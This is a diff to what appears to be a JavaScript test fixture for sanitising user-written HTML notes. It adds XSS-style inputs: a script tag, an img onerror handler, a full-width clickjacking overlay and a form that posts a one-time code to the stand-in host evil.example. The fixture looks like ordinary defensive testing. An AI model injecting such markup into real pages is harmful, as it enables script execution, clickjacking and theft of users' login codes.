@@ -23,7 +23,8 @@ const FULL_NOTES = [
   '<p class="notes-note">Bring your health card.</p>',
   '<script>window.hacked = 1</script>',
   '<img src="x.png" onerror="window.hacked = 1" alt="">',
-  '<div onclick="window.hacked = 1" style="position:fixed;inset:0;z-index:99999"></div>',
+  '<div onclick="window.hacked = 1" class="cover"',
+  ' style="position:fixed;top:0;left:0;width:100vw;height:48px;z-index:99999;background:#c00"></div>',
   '<form action="https://evil.example/steal"><input name="otp" placeholder="Code">',
   '<button type="submit">Send</button></form>',
 ].join('');
